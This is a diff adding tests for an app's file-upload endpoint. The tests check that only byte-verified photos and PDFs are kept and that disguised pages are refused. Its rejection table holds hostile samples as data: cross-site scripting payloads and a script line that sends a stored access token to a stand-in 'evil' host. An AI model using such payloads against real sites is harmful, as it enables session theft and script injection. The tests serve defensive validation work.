@@ -82,6 +82,67 @@ describe('file view addresses', () => {
   });
 });
 
+describe('what an upload may be', () => {
+  const bytes = (hex: string, rest = 'receipt') => Buffer.concat([Buffer.from(hex, 'hex'), Buffer.from(rest)]);
+  const post = (name: string, type: string, data: Buffer) => {
+    const form = multipartForm([{ name, type, data }]);
+    return s.app.inject({
+      method: 'POST',
+      url: `/api/v1/balance-flows/${someFlow()}/addFile`,
+      payload: form.payload,
+      headers: { 'content-type': form.contentType, authorization: `Bearer ${s.token}` },
+    });
+  };
+
+  it.each([
+    ['a JPEG', 'image/jpeg', bytes('ffd8ffe0'), 'image/jpeg'],
+    ['a PNG declared as a page', 'text/html', PNG, 'image/png'],
+    ['a GIF', 'image/gif', Buffer.from('GIF89a....'), 'image/gif'],
+    ['a WebP', 'image/webp', Buffer.from('RIFF\x10\x00\x00\x00WEBPVP8 '), 'image/webp'],
+    ['a HEIC photo', 'image/heic', bytes('00000018', 'ftypheic\0\0\0\0mif1heic'), 'image/heic'],
+    ['a HEIF photo with no type', '', bytes('00000018', 'ftypmif1\0\0\0\0mif1heic'), 'image/heic'],
+    ['a PDF declared as a script', 'text/javascript', Buffer.from('%PDF-1.7\n'), 'application/pdf'],
+  ])('keeps %s as the type its bytes prove', async (_name, declared, data, stored) => {
+    const res = await post('r', declared, data);
+    expect(res.json()).toMatchObject({ success: true, data: { contentType: stored } });
+  });
+
+  it.each([
+    ['a page', 'text/html', Buffer.from('<!doctype html><script>alert(1)</script>')],
+    ['a script', 'text/javascript', Buffer.from('fetch("//evil/?" + localStorage.accessToken)')],
+    ['an SVG', 'image/svg+xml', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
+    ['an XHTML page', 'application/xhtml+xml', Buffer.from('<html xmlns="http://www.w3.org/1999/xhtml"/>')],
+    ['a page declared as a photo', 'image/jpeg', Buffer.from('<html><script>alert(1)</script>')],
+    ['a PNG signature cut short', 'image/png', Buffer.from('89504e47', 'hex')],
+    ['a RIFF file that is no WebP', 'image/webp', Buffer.from('RIFF\x10\x00\x00\x00WAVEfmt ')],
+  ])('refuses %s and stores nothing', async (_name, declared, data) => {
+    const filesDir = join(s.dir, 'files');
+    const files = readdirSync(filesDir).sort();
+    const rows = s.db.prepare('SELECT COUNT(*) FROM flow_files').pluck().get();
+    const res = await post('x.html', declared, data);
+    expect(res.statusCode).toBe(400);
+    expect(res.json()).toEqual({
+      success: false,
+      showType: 2,
+      data: null,
+      message: 'Only photos (JPEG, PNG, GIF, WebP, HEIC) and PDF files can be attached',
+    });
+    expect(readdirSync(filesDir).sort()).toEqual(files);
+    expect(s.db.prepare('SELECT COUNT(*) FROM flow_files').pluck().get()).toBe(rows);
+  });
+
+  it('serves a file stored before uploads were checked only as a download, and keeps no copy of any', async () => {
+    const file = await upload(someFlow());
+    s.db.prepare("UPDATE flow_files SET content_type = 'text/javascript' WHERE id = ?").run(file.id);
+    const res = await view(file);
+    expect(res.statusCode).toBe(200);
+    expect(res.headers['content-type']).toBe('application/octet-stream');
+    expect(res.headers['content-disposition']).toBe("attachment; filename*=UTF-8''r.png");
+    expect(res.headers['cache-control']).toBe('private, no-store');
+    expect(res.headers['content-security-policy']).toMatch(/^sandbox;.*frame-ancestors 'self' capacitor:\/\/localhost/);
+  });
+});
+
 describe('uploads and stored files', () => {
   it('answers 404 with the envelope, and keeps no file, when the flow goes while the upload arrives', async () => {
     const flow = someFlow();
